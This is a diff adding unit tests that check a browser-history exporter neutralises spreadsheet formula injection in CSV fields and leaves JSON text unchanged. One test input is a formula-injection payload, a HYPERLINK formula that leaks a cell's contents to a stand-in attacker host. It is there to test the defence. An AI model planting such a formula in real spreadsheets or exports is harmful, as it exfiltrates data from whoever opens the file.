@@ -317,6 +317,17 @@ TEST(ExportFormats, CsvFieldsAreQuotedWhereNeededAndQuotesDoubled) {
       {QString::fromUtf16(u"Caf\u00E9"), "Caf\xC3\xA9"},
       {QString(QChar(0xD800)) + "x", "\xEF\xBF\xBDx"},  // a lone surrogate
       {"", ""},
+      // What a spreadsheet would take for a formula is text.
+      {"=1+2 zq", "'=1+2 zq"},
+      {"+1", "'+1"},
+      {"-1", "'-1"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tx", "'\tx"},
+      {"\rx", "\"'\rx\""},
+      {"=HYPERLINK(\"http://evil.example/?leak=\"&C2,\"news\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&C2,\"\"news\"\")\""},
+      {"a=b-c", "a=b-c"},
+      {" =x", " =x"},
   };
   for (const Case& c : cases) {
     std::string out;
@@ -335,6 +346,14 @@ TEST(ExportFormats, CsvFieldsAreQuotedWhereNeededAndQuotesDoubled) {
   appendCsvRow(out, {u"kw", u"t", u"u", groupChrome, &d});
   EXPECT_EQ(out, "kw,t,u,Google Chrome,0,12,2026-12-20T21:12:27Z,Profile 1,\"/h/a,b/History\"\r\n");
   EXPECT_EQ(csvHeader(), "keyword,title,url,browser,code,visits,last_visit,profile,store\r\n");
+  // Every text field, the numbers aside.
+  EntryDetails lead{-1, std::nullopt, "=p", "@s"};
+  out.clear();
+  appendCsvRow(out, {u"-kw", u"t", u"+u", groupChrome, &lead});
+  EXPECT_EQ(out, "'-kw,t,'+u,Google Chrome,0,-1,,'=p,'@s\r\n");
+  out.clear();
+  appendCsvRow(out, {u"-kw", {}, {}, groupChrome, &lead, true, "=t", "+u"});
+  EXPECT_EQ(out, "'-kw,'=t,'+u,Google Chrome,0,-1,,'=p,'@s\r\n");
 }
 
 TEST(ExportFormats, JsonLinesEscapeEveryControlCharacterAndStayValidUtf8) {
@@ -349,6 +368,7 @@ TEST(ExportFormats, JsonLinesEscapeEveryControlCharacterAndStayValidUtf8) {
       {QString(QChar(0x2028)), "\"\\u2028\""},
       {QString(QChar(0xDC00)), "\"\xEF\xBF\xBD\""},
       {QString::fromUtf16(u"\U0001F600"), "\"\xF0\x9F\x98\x80\""},
+      {"=1+2", "\"=1+2\""},  // JSON is no spreadsheet: the text as it is
   };
   for (const Case& c : cases) {
     std::string out;
